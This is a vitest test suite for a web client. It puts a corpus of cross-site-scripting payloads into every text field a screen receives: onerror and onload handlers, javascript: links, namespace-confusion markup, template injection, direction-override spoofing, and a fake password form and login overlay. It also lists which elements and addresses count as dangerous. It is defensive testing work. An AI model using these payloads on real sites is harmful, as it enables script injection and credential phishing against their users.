// @vitest-environment jsdom
// Hostile texts in every member of every answer a screen shows: markup, script, event attributes,
// `javascript:` addresses, attribute breakouts, template braces, direction overrides, control
// characters and very long texts. Plain members must show as text; the server-authored rich text is
// sanitised; nothing that could run reaches the page. Every string member of every answer a screen
// receives (and of the login record and school it starts with) is replaced by the same corpus item
// at once, for each item and each built screen.
// This suite runs on jsdom, not the happy-dom of the other client tests: happy-dom's node iterator
// stops at the first node removed under it, so the sanitiser there keeps what follows (an `onload`, an
// `<iframe>`) and the suite would blame the screens for it. jsdom also runs inline handlers and
// `javascript:` addresses, so a payload that gets through sets its flag, as it would in a phone's
// browser; the suite fires the events that wake the handlers it finds, and besides looks for
// anything in the page that a browser would run: event attributes, script and frame elements,
// `javascript:` links, or the corpus's own elements outside the sanitised rich text.
import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest'
import type { ActionName } from '../protocol/actions'
import { SAMPLE_ANSWERS } from './testing/answerSamples'
import {
  BUILT_SCREENS,
  FAKED_TIMERS,
  loadScreen,
  runScreen,
  variantsOf,
  watchForTrouble,
} from './testing/screenProbe'

/** What a payload sets when it runs. */
const RAN = 'globalThis.__hostileRan=1'

/** The page's own global, where inline handlers and `javascript:` addresses run (not the test's). */
function pageGlobal(): Record<string, unknown> {
  return (globalThis as unknown as { jsdom: { window: Record<string, unknown> } }).jsdom.window
}

/**
 * Wakes what a browser would wake by itself or at the user's first touch: each event attribute's own
 * event, a tap on a `javascript:` link (which runs a moment later, as a navigation).
 */
function wakeHandlers(page: Element): void {
  for (const el of page.querySelectorAll('*')) {
    for (const attr of el.getAttributeNames()) {
      if (!/^on./i.test(attr)) continue
      // jsdom compiles the attribute but does not fire every element's events (an <svg>'s load).
      const handler = (el as unknown as Record<string, unknown>)[attr.toLowerCase()]
      const event = new Event(attr.slice(2).toLowerCase())
      if (typeof handler === 'function') handler.call(el, event)
      else el.dispatchEvent(event)
    }
    if (el.matches('a[href]') && isScriptAddress(el.getAttribute('href') ?? '')) (el as HTMLElement).click()
  }
}

const payloadRan = () => pageGlobal().__hostileRan !== undefined

interface CorpusItem {
  label: string
  text: string
  /** The item holds markup: shown as text it reads as itself, in rich text it is sanitised. */
  markup: boolean
  /** Harmless parsed once: it turns dangerous only when a sanitiser's output is parsed again. */
  onReparse?: true
}

const CORPUS: CorpusItem[] = [
  { label: 'img onerror', text: `<img src=x onerror="${RAN}" data-hostile>`, markup: true },
  {
    label: 'script and svg onload',
    text: `<script data-hostile>${RAN}</script><svg data-hostile onload="${RAN}"><circle r="4"/></svg>`,
    markup: true,
  },
  {
    label: 'attribute breakouts',
    text: `"><img data-hostile src=x onerror=${RAN}>' onmouseover='${RAN}' x='`,
    markup: true,
  },
  { label: 'javascript: address', text: `javascript:${RAN}`, markup: false },
  {
    label: 'link and frame',
    text: `<a data-hostile href="javascript:${RAN}">领取红包</a><iframe data-hostile src="javascript:${RAN}"></iframe><form data-hostile action="javascript:${RAN}"><button formaction="javascript:${RAN}">提交</button></form>`,
    markup: true,
  },
  {
    label: 'namespace confusion',
    text: `<math><mtext><table><mglyph><style><img data-hostile src=x onerror="${RAN}">`,
    markup: true,
    onReparse: true,
  },
  { label: 'template braces', text: `{{ constructor.constructor('${RAN}')() }}`, markup: false },
  { label: 'direction overrides', text: '\u202Egpj.exe\u202C 一食堂 \u200F\u2066订单\u2069', markup: false },
  { label: 'control characters', text: 'a\u0000b\u0007c\u001b[31m\r\n\t\uFEFFd', markup: false },
  // Nothing here runs, but a style sheet restyles the whole app, a form posts what is typed into it
  // to its author, and a fixed element covers the screen with whatever it says.
  {
    label: 'style sheet and form',
    text: `<p>通知</p><style data-hostile>body{display:none}</style><form data-hostile action="https://example.com/collect"><input data-hostile name="password" placeholder="请输入支付密码"><button data-hostile>确认</button></form>`,
    markup: true,
  },
  {
    label: 'fixed overlay',
    text: `<p data-hostile style="position:fixed;inset:0;z-index:9999;background:#fff">登录已过期，请重新登录</p>`,
    markup: true,
  },
  { label: 'very long text', text: '长'.repeat(4000) + 'x'.repeat(6000), markup: false },
]

/** Every string member replaced by `text`; codes and numbers stay, so the screen reads on. */
function hostile(value: unknown, text: string): unknown {
  if (typeof value === 'string') return text
  if (Array.isArray(value)) return value.map((v) => hostile(v, text))
  if (value !== null && typeof value === 'object')
    return Object.fromEntries(Object.entries(value).map(([k, v]) => [k, hostile(v, text)]))
  return value
}

function stringMembers(value: unknown): number {
  if (typeof value === 'string') return 1
  if (Array.isArray(value)) return value.reduce((n: number, v) => n + stringMembers(v), 0)
  if (value !== null && typeof value === 'object')
    return Object.values(value).reduce((n: number, v) => n + stringMembers(v), 0)
  return 0
}

const RUNNABLE_ELEMENTS = 'script, iframe, frame, object, embed, base, meta, link'
/** Elements whose effect reaches past the rich text's box even when sanitised. */
const REACHING_ELEMENTS = 'style, form, input, textarea, select, button'
const ADDRESS_ATTRIBUTES = ['href', 'src', 'action', 'formaction', 'xlink:href', 'data']

/** Browsers ignore control characters and spaces around a scheme. */
function isScriptAddress(value: string): boolean {
  // eslint-disable-next-line no-control-regex
  return /^javascript:/i.test(value.replace(/[\u0000-\u0020]/g, ''))
}

/** What in the page would run, or shows markup that came from a plain text member. */
function dangers(page: Element): string[] {
  const found: string[] = []
  for (const el of page.querySelectorAll('*')) {
    const tag = el.tagName.toLowerCase()
    for (const attr of el.getAttributeNames()) {
      if (/^on/i.test(attr)) found.push(`<${tag} ${attr}> in the page`)
      if (ADDRESS_ATTRIBUTES.includes(attr.toLowerCase()) && isScriptAddress(el.getAttribute(attr) ?? ''))
        if (tag !== 'img') found.push(`<${tag} ${attr}="javascript:…"> in the page`)
    }
    if (el.matches(RUNNABLE_ELEMENTS)) found.push(`<${tag}> in the page`)
    if (!el.hasAttribute('data-hostile')) continue
    const rich = el.closest<HTMLElement>('[data-rich-text]')
    if (!rich) found.push(`<${tag}> from an answer shown as markup outside the rich text`)
    else if (el.matches(REACHING_ELEMENTS)) found.push(`<${tag}> from an answer kept in the rich text`)
    else if (
      (el as HTMLElement).style.position === 'fixed' &&
      !/paint|content|strict/.test(rich.style.contain)
    )
      found.push(`a fixed <${tag}> from an answer, not held inside the rich text`)
  }
  return found
}

/** The page's text as shown, per text node, so an item shown whole is found. */
function shownTexts(page: Element): string[] {
  const texts: string[] = []
  const walk = (node: Node) => {
    if (node.nodeType === 3) texts.push(node.textContent ?? '')
    for (const child of node.childNodes) walk(child)
  }
  walk(page)
  return texts
}

/** Texts of the samples that mean something when seen: names, addresses, messages. */
function meaningfulTexts(answers: unknown[]): Set<string> {
  const texts = new Set<string>()
  const walk = (v: unknown) => {
    if (typeof v === 'string') {
      if (v.length >= 2 && !/^[\d.:\- /]*$/.test(v) && !v.startsWith('/') && !v.startsWith('<')) texts.add(v)
    } else if (Array.isArray(v)) v.forEach(walk)
    else if (v !== null && typeof v === 'object') Object.values(v).forEach(walk)
  }
  answers.forEach(walk)
  return texts
}

const tally = {
  screens: new Set<string>(),
  starts: 0,
  members: 0,
  runs: 0,
  shownAsText: new Set<string>(),
  sanitised: new Set<string>(),
  failures: [] as string[],
}

describe('markup from answers', () => {
  beforeAll(() => {
    watchForTrouble()
    vi.useFakeTimers({ toFake: FAKED_TIMERS })
  })
  afterAll(() => {
    vi.useRealTimers()
    console.log(
      [
        `markup: ${tally.screens.size} screens × ${tally.members} string members of the answers they show × ${CORPUS.length} corpus items`,
        `  ${tally.starts} starts, ${tally.runs} runs, ${tally.failures.length} failures; corpus shown as text on ${tally.shownAsText.size} screens, sanitised rich text on ${tally.sanitised.size}`,
        ...tally.failures.map((f) => `  ${f}`),
      ].join('\n'),
    )
  })

  // Without this the suite's zero could come from detectors that see nothing.
  it('sees every markup item run when it reaches the page unsanitised', async () => {
    for (const item of CORPUS.filter((i) => i.markup && !i.onReparse)) {
      delete pageGlobal().__hostileRan
      const page = document.createElement('div')
      document.body.append(page)
      page.innerHTML = item.text
      expect(dangers(page), item.label).not.toEqual([])
      wakeHandlers(page)
      await vi.advanceTimersByTimeAsync(10)
      if (item.text.includes(RAN)) expect(payloadRan(), item.label).toBe(true)
      page.remove()
    }
  })

  it.each(BUILT_SCREENS)(
    '%s shows hostile answers as text and runs nothing',
    async (name) => {
      const component = await loadScreen(name)
      const failures: string[] = []
      for (const variant of variantsOf(name)) {
        const where = variant.label ? `${name} (${variant.label})` : name
        // Which answers the screen asks for, and which of their texts it shows when they are plain.
        const seen = new Set<string>()
        const baseline = await runScreen(name, component, {
          variant,
          inspect: (page) => shownTexts(page).forEach((t) => seen.add(t.trim())),
        })
        tally.starts++
        tally.screens.add(name)
        const actions = [...new Set(baseline.posted)]
        const received = actions.map((a: ActionName) => variant.answers?.[a] ?? SAMPLE_ANSWERS[a])
        tally.members += received.reduce((n: number, a) => n + stringMembers(a), 0)
        const showsTexts = [...meaningfulTexts(received)].some((t) => [...seen].some((s) => s.includes(t)))

        for (const item of CORPUS) {
          const answers = Object.fromEntries(
            Object.entries(SAMPLE_ANSWERS).map(([a, v]) => [a, hostile(v, item.text)]),
          )
          const hostileVariant = {
            ...variant,
            answers: variant.answers
              ? Object.fromEntries(
                  Object.entries(variant.answers).map(([a, v]) => [a, hostile(v, item.text)]),
                )
              : undefined,
          }
          const found = new Set<string>()
          let shown = false
          let sanitised = false
          delete pageGlobal().__hostileRan
          const run = await runScreen(name, component, {
            answers,
            variant: hostileVariant,
            stored: (v) => hostile(v, item.text),
            inspect: (page) => {
              for (const d of dangers(page)) found.add(d)
              wakeHandlers(page)
              if (shownTexts(page).some((t) => t.includes(item.text))) shown = true
              if (page.querySelector('[data-rich-text] [data-hostile]')) sanitised = true
            },
          })
          tally.runs++
          if (payloadRan()) found.add('the payload ran')
          if (shown) tally.shownAsText.add(name)
          if (sanitised) tally.sanitised.add(name)
          for (const d of found) failures.push(`${where}, ${item.label}: ${d}`)
          for (const t of run.troubles) failures.push(`${where}, ${item.label}: ${t.kind}: ${t.message}`)
          if (run.progressLeftUp) failures.push(`${where}, ${item.label}: progress indicator left up`)
          // A screen that shows its answers' texts shows a markup item as the very text it is.
          if (item.markup && showsTexts && !shown && !sanitised)
            failures.push(`${where}, ${item.label}: the item is not shown as text anywhere`)
        }
      }
      tally.failures.push(...failures)
      expect(failures).toEqual([])
    },
    60_000,
  )
})
